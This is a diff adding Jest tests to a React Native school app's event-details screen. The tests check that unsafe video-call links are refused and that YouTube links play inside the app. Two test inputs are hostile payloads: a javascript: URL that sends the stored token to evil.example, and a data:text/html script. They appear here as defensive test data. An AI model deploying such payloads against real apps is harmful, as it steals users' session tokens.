@@ -5,9 +5,12 @@ import { Provider } from 'react-redux';
 import { reducer as offLineModeReducer } from '@/modules/offLineMode/state';
 import { reducer as sessionReducer, sessionSuccess } from '@/modules/session/state';
 import { reducer as toastReducer } from '@/modules/toast/state';
+import { linkPlatform } from '@/services/linking/platform';
 import type { EventDetailsRecord } from '@/utils/responseBuilders';
 import { eventsSuccess, eventSuccess, reducer as eventsReducer } from '../state';
 import { EventDetailsScreen } from './EventDetails';
+
+jest.mock('@/services/linking/platform', () => ({ linkPlatform: { open: jest.fn(async () => undefined) } }));
 
 const mockNavigation = { goBack: jest.fn(), navigate: jest.fn() };
 const mockRoute = { params: { id: '204' } as Record<string, unknown> };
@@ -78,5 +81,47 @@ describe('event details', () => {
     });
     expect(screen.getByText('Feira de Ciências')).toBeTruthy();
     expect(screen.getByLabelText('Confirmar leitura')).toBeTruthy();
+  });
+
+  describe('links of the event', () => {
+    const withLinks = (conferenceLink: string, description = '<p>Veja</p>'): EventDetailsRecord => ({
+      ...details('204', 'Reunião de pais'),
+      conferenceLink,
+      description,
+    });
+
+    test.each([
+      ['an outside video call', 'https://meet.school.example/abc', 'https://meet.school.example/abc'],
+      ['a script address', 'javascript:fetch("//evil.example/?t="+localStorage.getItem("token"))', null],
+      ['a data page', 'data:text/html,<script>alert(1)</script>', null],
+    ])('the video-call row with %s opens only through the safe opener', async (_case, link, opened) => {
+      const store = renderDetails();
+      act(() => {
+        store.dispatch(eventSuccess({ event: withLinks(link) }));
+      });
+      await act(async () => {
+        fireEvent.press(screen.getByLabelText('Participar da videochamada'));
+      });
+      if (opened) {
+        expect(linkPlatform.open).toHaveBeenCalledWith(opened);
+        expect(store.getState().toast.isVisible).toBe(false);
+      } else {
+        expect(linkPlatform.open).not.toHaveBeenCalled();
+        expect(screen.getByText('Por segurança, o app não abre este link. Fale com a escola para obter um link correto.')).toBeTruthy();
+      }
+      expect(mockNavigation.navigate).not.toHaveBeenCalled();
+    });
+
+    test('a YouTube link in the body plays in the video screen instead of leaving the app', async () => {
+      const store = renderDetails();
+      act(() => {
+        store.dispatch(eventSuccess({ event: withLinks('', '<p><a href="https://www.youtube.com/watch?v=dQw4w9WgXcQ">vídeo da feira</a></p>') }));
+      });
+      await act(async () => {
+        fireEvent.press(screen.getByText('vídeo da feira'));
+      });
+      expect(mockNavigation.navigate).toHaveBeenCalledWith('VideoDetail', { videoURL: 'dQw4w9WgXcQ' });
+      expect(linkPlatform.open).not.toHaveBeenCalled();
+    });
   });
 });
